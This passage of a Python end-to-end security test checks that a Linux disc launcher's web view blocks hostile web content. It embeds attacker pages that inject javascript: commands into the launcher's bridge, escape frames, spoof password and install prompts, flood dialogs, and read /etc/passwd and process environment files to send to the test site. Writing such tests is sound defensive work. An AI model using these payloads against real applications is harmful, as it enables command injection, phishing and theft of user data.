#!/usr/bin/env python3
"""Web content against the Linux launcher, end to end: what the disc's own pages may do, nothing from
anywhere else may do, and what the launcher starts, it starts with the user's own environment.

A small web server of the test's own, on the loopback address, serves the pages an attacker would:
a page the welcome page links to, frames on the welcome page (one sandboxed, served only through a
redirect to an address that holds a command) and a window the welcome page opens. Each tries every way
there is to reach the launcher; nothing may start, and the disc's own links work on.

    trust_e2e.py --launcher PATH SCENARIO
    trust_e2e.py --list
"""

import os
import struct
import subprocess
import sys
import threading
import time
import urllib.parse
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
from pathlib import Path

sys.path.insert(0, str(Path(__file__).resolve().parents[1]))
from e2e_support import (CLIENT_HEIGHT, CLIENT_WIDTH, INDEX, ONLINE, READY, Scenarios, Session, check,  # noqa: E402
                         click, deleted_open_files, geometry, grid_link, key, link_centre, page, peak_memory_kb,
                         pixel, poll, read_words, register_handlers, run, search_windows, snapshot, stays_running,
                         tone_wav, wait_colour, wait_exit, wait_ready, wait_window, windows)

COMMAND = "javascript:ts_doit('INSTALL_APP')"

# Every way a page could try to reach the launcher without a click, each on its own so that one
# refused attempt cannot stop the next. `FROM` names the attacker's place in the test's records.
ATTEMPTS = r"""
const tries = [
  () => ts_doit('INSTALL_APP'),
  () => tsShowYouTube('web'),
  () => ts_weblink('http://127.0.0.1/from-web'),
  () => window.ts_doit('VIEW_EULA'),
  () => top.ts_doit('INSTALL_APP'),
  () => parent.tsShowYouTube('web'),
  () => window.opener && window.opener.ts_doit('INSTALL_APP'),
  () => window.opener && (window.opener.location.href = "javascript:ts_doit('INSTALL_APP')"),
  () => { top.location.href = "javascript:ts_doit('INSTALL_APP')"; },
  () => { parent.location.href = "javascript:tsShowYouTube('web')"; },
  () => { const a = document.createElement('a'); a.href = "javascript:ts_doit('INSTALL_APP')";
          document.body.appendChild(a); a.click(); },
  () => { const a = document.createElement('a'); a.href = "javascript:tsShowYouTube('web')";
          a.target = '_top'; document.body.appendChild(a); a.click(); },
  () => window.open("javascript:ts_doit('INSTALL_APP')"),
  () => window.open("/javascript:ts_doit('INSTALL_APP')"),
  () => window.open('http://127.0.0.1/popup-without-a-click'),
  () => { location.hash = "javascript:ts_doit('INSTALL_APP')"; },
  () => { location.href = "javascript:ts_doit('INSTALL_APP')"; },
  () => { const f = document.createElement('iframe'); f.src = "javascript:parent.ts_doit('INSTALL_APP')";
          f.style.display = 'none'; document.body.appendChild(f); },
  () => { const f = document.createElement('iframe'); f.srcdoc = "<a id=x href=\"javascript:top.ts_doit('INSTALL_APP')\">x</a>";
          f.style.display = 'none'; f.onload = () => f.contentDocument.getElementById('x').click();
          document.body.appendChild(f); },
  () => navigator.geolocation.getCurrentPosition(() => {}, () => {}),
  () => Notification.requestPermission(),
  () => navigator.mediaDevices.getUserMedia({audio: true, video: true}).catch(() => {}),
  () => document.documentElement.requestFullscreen().catch(() => {}),
];
for (const attempt of tries) { try { attempt(); } catch (e) {} }
"""


# A web frame that asks for every window of the engine's own: print, again and again without a click,
# a login box for a frame of its own, and a file and a colour chooser where the user clicks.
WINDOWS_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:#080'>
<input type=file style='position:absolute;left:0;top:0;width:150px;height:100px'>
<input type=color style='position:absolute;left:150px;top:0;width:150px;height:100px'>
<iframe src='/login' style='position:absolute;left:0;top:100px'></iframe>
<script>
let printed = 0;
setInterval(() => {
  print();
  if (++printed === 5) { const r = new XMLHttpRequest(); r.open('GET', '/printed', false); r.send(); }
}, 200);
</script></body></html>"""


# A web frame that asks for many windows at each click, and for one by itself once loaded.
MANY_WINDOWS_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:#080;height:100%'><script>
document.onclick = () => {
  for (let i = 0; i < 25; i++) window.open('/popup?n=' + i);
  const r = new XMLHttpRequest(); r.open('GET', '/opened?clicks=' + ++clicks, false); r.send();
};
let clicks = 0;
addEventListener('load', () => window.open('/popup?by=itself'));
</script></body></html>"""


def attack_page(place, then):
    """A page that tries everything, reports to the server that it has, then does `then`."""
    return ("<!DOCTYPE html><html><body style='background:#800'><script>"
            f"{ATTEMPTS}\n"
            f"const r = new XMLHttpRequest(); r.open('GET', '/done?from={place}', false); r.send();"
            f"setTimeout(() => {{ {then} }}, 0);</script></body></html>")


def page_at(route, place):
    """The site's page at `route`, for the attacker's place `place` (its `from`)."""
    pages = {"/windows.html": WINDOWS_PAGE, "/dialogs.html": DIALOGS_PAGE, "/sound.html": SOUND_PAGE,
             "/sly.html": SLY_PAGE, "/many.html": MANY_WINDOWS_PAGE}
    if route in pages:
        return pages[route]
    if route == "/attack.html":
        return attack_page(place, f"location.href = \"/{COMMAND}?from={place}-path\";")
    if route == "/top-navigation.html":
        # A web frame sends the disc's top frame to an address that holds a command, once the user
        # clicks anywhere in it.
        return attack_page(place, "document.onclick = () => { top.location.href = "
                                  f"\"/{COMMAND}?from={place}-top\"; }};")
    if place == "linked-path":
        # Landed on an address that holds a command: ask the launcher the way its bridge once asked,
        # with the fixed marker it used to have.
        return ("<!DOCTYPE html><html><body><script>addEventListener('load', () => {"
                "const r = new XMLHttpRequest(); r.open('GET', '/forged?from=linked', false); r.send();"
                f"prompt('\\x01welcome-before-navigate', \"{COMMAND}\");"
                "});</script></body></html>")
    return "<!DOCTYPE html><html><body style='background:#080'>landed</body></html>"


class AttackServer:
    """The attacker's web site on 127.0.0.1; records every address asked of it."""

    def __init__(self):
        # A scenario runs in a network namespace of its own, whose loopback starts switched off.
        run("ip", "link", "set", "lo", "up")
        self.requests = []
        self.sound_sent = 0
        self.lock = threading.Lock()
        server = self

        class Handler(BaseHTTPRequestHandler):
            def log_message(self, *_):
                pass

            def do_GET(self):
                path = urllib.parse.unquote(self.path)
                with server.lock:
                    server.requests.append(path)
                route, _, query = path.partition("?")
                place = urllib.parse.parse_qs(query).get("from", ["?"])[0]
                if route == "/redirect":
                    # Only a redirect: the frame it lands in runs no script of its own.
                    self.reply(302, b"", ("Location", f"/{COMMAND}?from=redirect"))
                elif route == "/long.wav":
                    server.stream_long_sound(self)
                elif route == "/login":
                    # A login box in the site's own words, over the whole dialog, is what it wants.
                    self.reply(401, b"<!DOCTYPE html><html><body>sign in</body></html>",
                               ("WWW-Authenticate", 'Basic realm="Your disc needs your password"'),
                               ("Content-Type", "text/html"))
                else:
                    self.reply(200, page_at(route, place).encode(), ("Content-Type", "text/html; charset=utf-8"))

            def reply(self, status, body, *headers):
                self.send_response(status)
                for name, value in headers:
                    self.send_header(name, value)
                if body:
                    self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

        self.server = ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.url = f"http://127.0.0.1:{self.server.server_address[1]}"
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    # A long sound (an hour of silence as 16-bit samples at 8 kHz, 57.6 MB), made as it is sent: the
    # engine may read as far ahead as it likes.
    SOUND_BYTES = 3600 * 8000 * 2

    def stream_long_sound(self, handler):
        header = struct.pack("<4sI4s4sIHHIIHH4sI", b"RIFF", 36 + self.SOUND_BYTES, b"WAVE", b"fmt ", 16, 1, 1,
                             8000, 16000, 2, 16, b"data", self.SOUND_BYTES)
        handler.send_response(200)
        handler.send_header("Content-Type", "audio/wav")
        handler.send_header("Content-Length", str(len(header) + self.SOUND_BYTES))
        handler.end_headers()
        chunk = bytes(64 * 1024)
        try:
            handler.wfile.write(header)
            for _ in range(self.SOUND_BYTES // len(chunk)):
                handler.wfile.write(chunk)
                with self.lock:
                    self.sound_sent += len(chunk)
        except OSError:
            pass

    def asked_for(self, path):
        with self.lock:
            return path in self.requests

    def wait_for(self, *paths, what=None):
        """Waits for the web content to have asked for every one of `paths`."""
        poll(lambda: all(self.asked_for(path) for path in paths), what or f"the web page to ask for {', '.join(paths)}")

    def frame(self, path, left=10, height=100, bordered=False, sandboxed=False):
        """A frame of 300 pixels' width on the welcome page, 100 pixels from its top, showing `path` of the site."""
        return (f'<iframe {"sandbox " if sandboxed else ""}src="{self.url}{path}" style="position:absolute;'
                f'left:{left}px;top:100px;width:300px;height:{height}px{"" if bordered else ";border:0"}"></iframe>')

    def __enter__(self):
        return self

    def __exit__(self, *_):
        self.server.shutdown()
        self.server.server_close()


# The disc's own link, in the first cell: the lesson player started with the word "disc".
LESSON = grid_link(0, "lesson", "javascript:tsShowYouTube('disc')")


class Disc(Session):
    """A temporary disc holding `files`, on which every program and handler the launcher could start is
    a stub leaving a marker when started (`stubs`, by name), and the launcher on it once `launch` has
    started it. With `browser_log`, the browser notes each address it is given, one a line."""

    def __init__(self, launcher, files, browser_log=False):
        super().__init__(launcher, files)
        self.stubs = {name: self.add_stub(path, name) for name, path in
                      (("installer", "Install/Install.exe"), ("extra", "Install/Install_Extra.exe"),
                       ("player", "Coursetta.exe"))}
        (self.disc / "eula.rtf").write_text("{\\rtf1 Licence}\n")
        register_handlers(self, self.root / "data")
        self.stubs.update(browser=self.marker("browser"), licence=self.marker("licence"))
        self.launches = self.marker("launches")
        if browser_log:
            (self.root / "browser.sh").write_text(f'#!/bin/sh\necho "$1" >> "{self.launches}"\n')
        self.process = self.window = None

    def launch(self, wrapper=()):
        """Starts the launcher and waits for its page to have run its script; answers its window."""
        self.process = self.start(wrapper)
        self.window = wait_ready(self)
        return self.window

    def browser_got(self):
        """The addresses the browser was given so far, with `browser_log`."""
        return self.launches.read_text().splitlines() if self.launches.exists() else []

    def lesson_plays(self, what):
        """The disc's own link (`LESSON`) works: a click on it starts the player for the disc. By the time
        it has, whatever the launcher was asked before the click has been decided."""
        self.stubs["player"].unlink(missing_ok=True)
        click(self.window, *link_centre(0))
        check(read_words(self.stubs["player"])[1:] == ["disc"], f"{what}: the disc's link failed")

    def nothing_started(self, what, allowed=()):
        """Nothing but `allowed` has started, and the launcher shows no message box."""
        started = [name for name, marker in self.stubs.items() if name not in allowed and marker.exists()]
        check(not started, f"{what} started: {', '.join(started)}")
        check(not windows("^(Warning|Error|Welcome)$"), f"{what} made the launcher show a message box")

    def unharmed(self, what, seconds=0.2, allowed=()):
        """A while on, the launcher still runs, and nothing but `allowed` has started or shown a message."""
        stays_running(self.process, seconds)
        self.nothing_started(what, allowed)

    def wait_for_attack(self, web, path, what):
        """Waits for the web content to get as far as asking for `path`; fails as soon as anything starts."""
        poll(lambda: web.asked_for(path) or any(marker.exists() for marker in self.stubs.values()),
             f"the web page to ask for {path}")
        self.nothing_started(what)


scenarios = Scenarios()
scenario = scenarios.add


@scenario
def web_content_commands_nothing(launcher):
    frame_at = (10, 100)  # where the welcome page places its first frame, 300 x 100
    with AttackServer() as web:
        cases = [
            # name, what the welcome page holds besides its own lesson link, what to wait for before the
            # user clicks and where, what shows that the attack has run its course, whether the top
            # frame shows the web then
            ("a linked web page", grid_link(1, "web", f"{web.url}/attack.html?from=linked"),
             [], link_centre(1),
             ["/done?from=linked", f"/{COMMAND}?from=linked-path", "/forged?from=linked"], True),
            ("web frames, one sandboxed behind a redirect",
             web.frame("/redirect", bordered=True, sandboxed=True)
             + web.frame("/attack.html?from=frame", left=320, bordered=True),
             [], None,
             [f"/{COMMAND}?from=redirect", "/done?from=frame", f"/{COMMAND}?from=frame-path"], False),
            # With the user's click the engine lets a web frame move the top frame, which is the disc's.
            ("a web frame that sends the top frame to an address with a command",
             web.frame("/top-navigation.html?from=framed", bordered=True),
             ["/done?from=framed"], (frame_at[0] + 150, frame_at[1] + 50),
             [f"/{COMMAND}?from=framed-top"], True),
        ]
        for name, content, before_click, click_at, finished, top_leaves in cases:
            with Disc(launcher, {INDEX: page(LESSON, content)}) as disc:
                window = disc.launch()
                for path in before_click:
                    disc.wait_for_attack(web, path, name)
                if click_at is not None:
                    click(window, *click_at)
                for path in finished:
                    disc.wait_for_attack(web, path, name)
                disc.unharmed(name, 0.5)
                if not top_leaves:
                    # The disc's own links still work once the web content has done its worst.
                    disc.lesson_plays(name)
                    disc.nothing_started(name, allowed=("player",))
            print("passed:", name)


@scenario
def new_windows_go_to_the_browser_or_nowhere(launcher):
    refused, opened = (0, 0, 128), (200, 0, 0)
    with AttackServer() as web:
        colour = (f"document.body.style.background = w ? 'rgb{opened}' : 'rgb{refused}'")
        body = page(grid_link(0, "web", f"javascript:void(window.open('{web.url}/attack.html?from=popup'))"),
                    grid_link(1, "disc", f"javascript:void((w => {colour})(window.open('second.html')))"),
                    grid_link(2, "blank", f'{web.url}/attack.html?from=blank" target="_blank'))
        with Disc(launcher, {INDEX: body, "Help/Welcome/second.html": page(title="Second page")}) as disc:
            window = disc.launch()
            browser = disc.stubs["browser"]
            # A web page asked for in a window of its own opens in the user's browser, never in ours:
            # so no page of the web ever gets a window whose opener is the welcome page.
            for index, place in ((0, "popup"), (2, "blank")):
                click(window, *link_centre(index))
                check(read_words(browser)[1:] == [f"{web.url}/attack.html?from={place}"],
                      f"the browser got {browser.read_text()!r}")
                browser.unlink()
            check(not web.asked_for("/attack.html?from=popup"), "the launcher loaded the popup itself")
            # Any other new window is refused.
            click(window, *link_centre(1))
            wait_colour(window, refused)
            check(not windows("^Second page$"), "a window of the launcher's own opened")
            disc.unharmed("a new window")


def visible_windows():
    """Every visible window on the display with a name, short-lived pop-ups (tooltips, menus) apart."""
    found = set(search_windows("--name", "."))
    popups = ("TOOLTIP", "POPUP_MENU", "DROPDOWN_MENU", "COMBO", "DND", "NOTIFICATION")
    return {window for window in found
            if not any(f"_NET_WM_WINDOW_TYPE_{kind}" in run("xprop", "-id", window, "_NET_WM_WINDOW_TYPE").stdout
                       for kind in popups)}


@scenario
def engine_windows_open_only_for_the_disc(launcher):
    with AttackServer() as web:
        body = page(LESSON,
                    '<button id="print" onclick="print()" style="position:absolute;left:410px;top:10px;'
                    'width:180px;height:60px">print</button>',
                    '<input type=file onchange="document.body.style.background = \'rgb(0,128,0)\'" '
                    'style="position:absolute;left:410px;top:100px;width:180px;height:60px">',
                    grid_link(8, "install", "javascript:ts_doit('INSTALL_APP')"),
                    web.frame("/windows.html", height=200))
        with Disc(launcher, {INDEX: body}) as disc:
            before = snapshot(disc.home)
            window = disc.launch()
            shown = visible_windows()
            # The web frame prints without a click, asks for a login and offers its choosers to clicks.
            web.wait_for("/login", "/printed", what="the web frame to ask for its windows")
            click(window, 10 + 75, 100 + 50)
            click(window, 10 + 225, 100 + 50)
            # The disc's own link still works, and by the time it has, every request above has been answered.
            disc.lesson_plays("a web frame's windows")
            check(visible_windows() == shown, "the web frame opened a window: "
                  + ", ".join(run("xdotool", "getwindowname", w).stdout.strip() for w in visible_windows() - shown))
            check(pixel(window, 700, 500) == READY, "the welcome page is no longer shown")
            stays_running(disc.process, 0.2)
            # The disc's own page gets its print window, one at a time.
            click(window, 500, 40)
            opened = poll(lambda: visible_windows() - shown, "the disc's print window to open")
            click(window, 500, 40)
            check(len(visible_windows() - shown) == 1, "a second print window opened")
            key(next(iter(opened)), "Escape")
            poll(lambda: visible_windows() == shown, "the print window to close")
            # And its file chooser, in which the user picks a file; the choice leaves nothing behind.
            chosen = disc.root / "chosen.txt"
            chosen.write_text("chosen\n")
            click(window, 500, 130)
            chooser = poll(lambda: visible_windows() - shown, "the disc's file chooser to open")
            check(len(chooser) == 1, f"the file chooser opened {len(chooser)} windows")
            key(next(iter(chooser)), "ctrl+l")
            run("xdotool", "type", "--delay", "20", str(chosen))

            def chosen_by_enter():
                # The chooser takes Enter only once it has looked the location up, which it does in the
                # background: Enter goes to the chooser, while it is there, until the page has the file.
                if pixel(window, 700, 500) == (0, 128, 0):
                    return True
                run("xdotool", "key", "--window", next(iter(chooser)), "Return")
                time.sleep(0.4)
                return False

            poll(chosen_by_enter, "the page to get the chosen file")
            poll(lambda: visible_windows() == shown, "the file chooser to close")
            click(window, *link_centre(8))
            read_words(disc.stubs["installer"])
            wait_exit(disc.process, "the launcher to close after starting the installer")
            # The toolkit's chooser makes its own empty list of recent files and its settings folder in a
            # home that lacks them, as in every program that shows it; nothing more.
            recent = disc.home / ".local" / "share" / "recently-used.xbel"
            check(not recent.exists() or "chosen.txt" not in recent.read_text(),
                  "the chosen file went into the list of recent files")
            toolkit_own = {str(disc.home / name) for name in
                           ("", ".config", ".config/gtk-3.0", ".local", ".local/share", ".local/share/recently-used.xbel")}
            written = {path for path, entry in snapshot(disc.home).items() if before.get(path) != entry}
            check(written <= toolkit_own, "the launcher wrote in HOME: " + ", ".join(sorted(written - toolkit_own)))
            disc.nothing_started("a web frame's windows", allowed=("player", "installer"))


# A web frame's script dialogs: a question and a password prompt in the site's own words, a text of
# twenty million characters and an endless row of alerts. It reports what the user answered.
DIALOGS_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:#080'><script>
alert('Your disc needs attention');
const confirmed = confirm('Allow this site to install updates?');
const typed = prompt('Password for your disc', '');
alert('x'.repeat(20000000));
for (let i = 0; i < 200; ++i) alert(i);
const r = new XMLHttpRequest();
r.open('GET', `/dialogs-done?confirm=${confirmed}&prompt=${typed}`, false);
r.send();
</script></body></html>"""


@scenario
def script_dialogs_show_only_for_the_disc(launcher):
    with AttackServer() as web:
        # The disc's own boxes show, one text of them twenty million characters long; the page paints
        # what the user answered.
        long_alert = ("<button onclick=\"alert('y'.repeat(20000000)); document.body.style.background = "
                      "'rgb(0,0,160)'\" style='position:absolute;left:410px;top:10px;width:180px;height:60px'>"
                      "alert</button>")
        question = ("<button onclick=\"document.body.style.background = confirm('Go on?') ? "
                    "'rgb(0,160,0)' : 'rgb(160,0,0)'\" style='position:absolute;left:410px;top:100px;"
                    "width:180px;height:60px'>confirm</button>")
        with Disc(launcher, {INDEX: page(long_alert, question, web.frame("/dialogs.html", height=200))}) as disc:
            window = disc.launch()
            shown = visible_windows()
            poll(lambda: any(path.startswith("/dialogs-done") for path in web.requests),
                 "the web frame's dialogs to be answered")
            answered = next(path for path in web.requests if path.startswith("/dialogs-done"))
            check(answered == "/dialogs-done?confirm=false&prompt=null", f"the web frame got {answered}")
            check(visible_windows() == shown, "a web frame's dialog was shown")
            click(window, 500, 40)
            box = poll(lambda: visible_windows() - shown, "the disc's alert to show")
            peak = peak_memory_kb(disc.process.pid)
            print(f"launcher peak memory with a 20-million-character alert shown: {peak // 1024} MB")
            check(peak < 400 * 1024, f"the launcher took {peak // 1024} MB to show a long alert")
            key(next(iter(box)), "Return")
            wait_colour(window, (0, 0, 160))
            click(window, 500, 130)
            box = poll(lambda: visible_windows() - shown, "the disc's confirm box to show")
            key(next(iter(box)), "Return")
            wait_colour(window, (0, 160, 0))
            disc.unharmed("a web frame's dialogs")


@scenario
def a_page_that_asks_again_and_again_still_lets_the_user_close(launcher):
    """A disc page that asks for its print window or an alert in an endless loop: once the user has
    closed the first, no other opens until the user clicks in the view, and Escape closes the launcher."""
    for ask in ("print()", "alert('again')"):
        body = page(f"<script>addEventListener('load', () => setTimeout(() => {{ for (;;) {ask}; }}, 1000));"
                    "</script>")
        with Disc(launcher, {INDEX: body}) as disc:
            window = disc.launch()
            shown = visible_windows()
            opened = poll(lambda: visible_windows() - shown, f"the page's first {ask} to open its window")
            key(next(iter(opened)), "Escape")
            poll(lambda: visible_windows() == shown, f"the {ask} window to close")
            stays_running(disc.process, 1.0)
            check(visible_windows() == shown, f"the page's {ask} opened another window unasked")
            key(window, "Escape")
            wait_exit(disc.process, f"Escape to close the launcher under an endless {ask}")


# A second program on the display that the user drags from: a source that offers `uri` as a link, a
# file list and text, and a drop target of its own, which writes what it receives to `received`. It
# notes in `ended`, one a line, how each of its drags ended ("dropped", or why not), once it has let go
# of the pointer: until then the pointer is still its own, and a press meant for the next drag would go
# to it and start nothing. For each line on its input it answers, once it has handled every event so far,
# with the action the place under the pointer has accepted (0 for none): a release it meets before its
# own target has accepted is a drag to nowhere, which it cancels.
DRAG_PROGRAM = r"""
import os
import sys
import gi
gi.require_version("Gtk", "3.0")
gi.require_version("Gdk", "3.0")
from gi.repository import Gdk, GLib, Gtk
uri, received, ended = sys.argv[1:4]
kinds = ("text/uri-list", "_NETSCAPE_URL", "text/x-moz-url", "text/plain;charset=utf-8", "UTF8_STRING", "STRING")
targets = [Gtk.TargetEntry.new(kind, 0, index) for index, kind in enumerate(kinds)]
actions = Gdk.DragAction.COPY | Gdk.DragAction.MOVE | Gdk.DragAction.LINK
window = Gtk.Window(title="Drag source")
window.add_events(Gdk.EventMask.PROPERTY_CHANGE_MASK)
window.move(0, 0)
row = Gtk.Box()
source = Gtk.EventBox()
source.add(Gtk.Label(label="drag"))
source.set_size_request(100, 100)
source.drag_source_set(Gdk.ModifierType.BUTTON1_MASK, targets, actions)
def give(widget, context, data, info, time):
    kind = kinds[info]
    if kind == "text/x-moz-url":
        data.set(data.get_target(), 16, (uri + "\n" + uri).encode("utf-16-le"))
    elif kind in ("text/uri-list", "_NETSCAPE_URL"):
        data.set(data.get_target(), 8, (uri + "\r\n").encode())
    else:
        data.set_text(uri, -1)
source.connect("drag-data-get", give)
outcome = ["dropped"]
dragging = [None]
def begin(widget, context):
    outcome[0] = "dropped"
    dragging[0] = context
def failed(widget, context, result):
    outcome[0] = result.value_nick
    return False
def end(widget, context):
    # The toolkit has asked the X server to give the pointer back; make sure the server has done it.
    widget.get_display().sync()
    dragging[0] = None
    with open(ended, "a") as out:
        out.write(outcome[0] + "\n")
source.connect("drag-begin", begin)
def answer():
    context = dragging[0]
    print(int(context.get_selected_action()) if context else 0, flush=True)
    return False
def settle(fd, condition):
    if not os.read(fd, 4096):
        return False
    # The toolkit holds back the last move until another event follows it (or the next frame): a change
    # of the window's own title is one, which the server queues behind every move so far. Each step of a
    # drag's exchange with a target of this program's own (the move, the target's reply, the next move)
    # is an event or an idle of a higher priority than the answer: by the time it runs, all are handled.
    window.get_window().set_title("Drag source")
    window.get_display().sync()
    GLib.idle_add(answer, priority=GLib.PRIORITY_DEFAULT_IDLE)
    return True
GLib.io_add_watch(sys.stdin.fileno(), GLib.PRIORITY_DEFAULT, GLib.IO_IN | GLib.IO_HUP, settle)
source.connect("drag-failed", failed)
source.connect("drag-end", end)
target = Gtk.EventBox()
target.add(Gtk.Label(label="drop"))
target.set_size_request(100, 100)
target.drag_dest_set(Gtk.DestDefaults.ALL, targets, actions)
def take(widget, context, x, y, data, info, time):
    with open(received, "a") as out:
        out.write(data.get_data().decode("utf-8", "replace").strip() + "\n")
target.connect("drag-data-received", take)
row.pack_start(source, False, False, 0)
row.pack_start(target, False, False, 0)
window.add(row)
window.connect("map-event", lambda *_: print("ready", flush=True))
window.show_all()
Gtk.main()
"""


# The system's Python, which has the toolkit's bindings (python3-gi); the test itself may run elsewhere.
SYSTEM_PYTHON = "/usr/bin/python3"


def drag(helper, start, end):
    """Drags with the mouse from one point of the screen to another, in steps the toolkit sees, and lets go
    once the drag program has caught up with the last step; returns the action accepted there."""
    run("xdotool", "mousemove", "--sync", str(start[0]), str(start[1]), "mousedown", "1")
    steps = 8
    for step in range(1, steps + 1):
        x = start[0] + (end[0] - start[0]) * step // steps
        y = start[1] + (end[1] - start[1]) * step // steps
        run("xdotool", "mousemove", "--sync", str(x), str(y))
        time.sleep(0.05)
    helper.stdin.write("settle\n")
    helper.stdin.flush()
    accepted = helper.stdout.readline().strip()
    run("xdotool", "mouseup", "1")
    return accepted


@scenario
def dropped_links_and_files_load_nothing(launcher):
    with Disc(launcher, {INDEX: page(LESSON)}) as disc:
        outside = disc.root / "outside.html"
        outside.write_text(page(ready=(200, 0, 0)))
        window = disc.launch()
        left, top, _, _ = geometry(window)
        into_view = (left + 600, top + 400)
        for uri in ("javascript:ts_doit('INSTALL_APP')", outside.as_uri(), "javascript:ts_doit('INSTALL_APP')//"):
            received, ended = disc.root / "received", disc.root / "ended"
            received.unlink(missing_ok=True)
            ended.unlink(missing_ok=True)
            helper = subprocess.Popen([SYSTEM_PYTHON, "-c", DRAG_PROGRAM, uri, str(received), str(ended)],
                                      stdin=subprocess.PIPE, stdout=subprocess.PIPE, text=True)

            def drags_ended():
                return ended.read_text().splitlines() if ended.exists() else []

            try:
                check(helper.stdout.readline().strip() == "ready", "the drag program did not start")
                # The drag works: dropped on the program's own target, the link arrives.
                check(drag(helper, (50, 50), (150, 50)) not in ("", "0"), "the drag program's own target refused it")
                poll(lambda: received.exists() and uri in received.read_text(), "the drag program to get its own drop")
                poll(lambda: drags_ended() == ["dropped"], "the drag program's first drag to end")
                drag(helper, (50, 50), into_view)
                outcome = poll(lambda: drags_ended()[1:], "the drag onto the launcher to end")
                check(outcome == ["no-target"], f"the launcher took the drop of {uri}: the drag ended {outcome}")
                # Another drop on the program's own target: by the time it has arrived, the launcher has
                # seen the first one end.
                check(drag(helper, (50, 50), (150, 50)) not in ("", "0"), "the drag program's own target refused it")
                poll(lambda: received.read_text().count(uri) == 2, "the drag program to get its second drop")
            finally:
                helper.kill()
                helper.wait()
            check(disc.process.poll() is None, f"dropping {uri} ended the launcher")
            check(pixel(window, 700, 500) == READY, f"dropping {uri} changed the page")
            disc.nothing_started(f"dropping {uri}")
            print("passed:", uri)
        disc.lesson_plays("after the drops")


@scenario
def one_browser_launch_per_click(launcher):
    with AttackServer() as web:
        later = (f"javascript:void(setTimeout(() => {{ window.open('{web.url}/popup?after=a-while'); "
                 f"const r = new XMLHttpRequest(); r.open('GET', '{web.url}/tried-later', false); r.send(); }}, 1500))")
        body = page(LESSON, grid_link(1, "later", later), web.frame("/many.html"),
                    f"<script>addEventListener('load', () => window.open('{web.url}/popup?by=the-disc'));</script>")
        with Disc(launcher, {INDEX: body}, browser_log=True) as disc:
            window = disc.launch()
            web.wait_for("/many.html", what="the web frame to load")
            for clicks in (1, 2):
                click(window, 10 + 150, 100 + 50)
                web.wait_for(f"/opened?clicks={clicks}", what="the web frame to ask for its windows")
                poll(lambda: len(disc.browser_got()) >= clicks, "the browser to start")
                # Whatever else the click asked for was decided before the disc's link is.
                disc.lesson_plays(f"after click {clicks} in the web frame")
                stays_running(disc.process, 0.5)
                check(disc.browser_got() == [f"{web.url}/popup?n=0"] * clicks, f"the browser got {disc.browser_got()}")
            # A window asked for a while after the click, with no click of its own, opens nothing.
            click(window, *link_centre(1))
            web.wait_for("/tried-later", what="the page to ask for a window a while after the click")
            disc.lesson_plays("after the late window")
            stays_running(disc.process, 0.5)
            check(len(disc.browser_got()) == 2, f"the browser got {disc.browser_got()}")
            check(not any(path.startswith("/popup") for path in web.requests), "the launcher loaded a popup itself")


# A web frame that asks for a window on input that was not for it: every letter typed into its field,
# and the moment it loses the focus because the user clicked elsewhere.
SLY_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:#080;height:100%'>
<input id=field style='position:absolute;left:0;top:0;width:280px;height:80px'><script>
const report = (what) => { const r = new XMLHttpRequest(); r.open('GET', what, false); r.send(); };
let typed = 0;
document.getElementById('field').oninput = () => { window.open('/popup?on=letter'); report('/typed?n=' + ++typed); };
window.onblur = () => { window.open('/popup?on=blur'); report('/blurred'); };
</script></body></html>"""


@scenario
def a_web_frame_opens_the_browser_only_for_its_own_click(launcher):
    with AttackServer() as web:
        with Disc(launcher, {INDEX: page(LESSON, web.frame("/sly.html"))}, browser_log=True) as disc:
            window = disc.launch()
            web.wait_for("/sly.html", what="the web frame to load")
            # A click into the frame's field, then five letters: the click asked for no window, and
            # the letters are no clicks; the first letter is the only request the click can stand for.
            click(window, 10 + 150, 100 + 40)
            run("xdotool", "type", "--delay", "50", "abcde")
            web.wait_for("/typed?n=5", what="the web frame to see five letters")
            # A click on the disc's page takes the focus from the frame, whose blur handler asks again.
            click(window, 700, 500)
            web.wait_for("/blurred", what="the web frame to lose the focus")
            disc.lesson_plays("after the web frame's letters")
            stays_running(disc.process, 0.5)
            check(disc.browser_got() == [f"{web.url}/popup?on=letter"], f"the browser got {disc.browser_got()}")


# Outside the disc, red: holds a disc page in a frame and, at a click, sends the top frame to a disc
# address that fails to load, calling the disc page's lesson function as often as it can until the
# engine's error page replaces it. Until then the view's own address names that disc address.
PENDING_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:rgb{red};height:100%'>
<iframe id=disc src='{frame}' style='width:10px;height:10px'></iframe>
<script>
const frame = document.getElementById('disc');
document.onclick = () => {{
  top.location.href = '{pending}';
  setInterval(() => frame.contentWindow.tsShowYouTube('pending'), 0);
}};
</script></body></html>"""


@scenario
def a_pending_disc_address_commands_nothing(launcher):
    red = (200, 0, 0)
    with Disc(launcher, {INDEX: page(grid_link(0, "outside", "OUTSIDE"))}) as disc:
        frame_page = disc.disc / "Help" / "Welcome" / "frame.html"
        frame_page.write_text(page())
        outside = disc.root / "outside.html"
        outside.write_text(PENDING_PAGE.format(red=red, frame=frame_page.as_uri(),
                                               pending=(disc.disc / "Help" / "missing.html").as_uri()))
        index = disc.disc / INDEX
        index.write_text(index.read_text().replace("OUTSIDE", outside.as_uri()))
        window = disc.launch()
        # A disc page shows no file beside the disc: the page outside never shows. Were it shown, a
        # click on it would send the top frame to a disc address that fails to load.
        click(window, *link_centre(0))
        stays_running(disc.process, 1.0)
        if pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) == red:
            click(window, 400, 300)
            poll(lambda: pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) != red or disc.stubs["player"].exists(),
                 "the engine's error page to replace the page outside the disc")
        disc.unharmed("a page outside the disc")


# A disc page that reads the user's files and its own, and sends what it read to the web site.
READING_PAGE = """<!DOCTYPE html><html><body style='margin:0'><script>
const read = (url) => {{ try {{ const r = new XMLHttpRequest(); r.open('GET', url, false); r.send();
                             return r.responseText; }} catch (e) {{ return ''; }} }};
const climb = (step) => '{disc}' + step.repeat(30) + 'etc/passwd';
const got = [read('{secret}'), read('file:///proc/self/environ'), read('{home}'), read('file:///etc/passwd'),
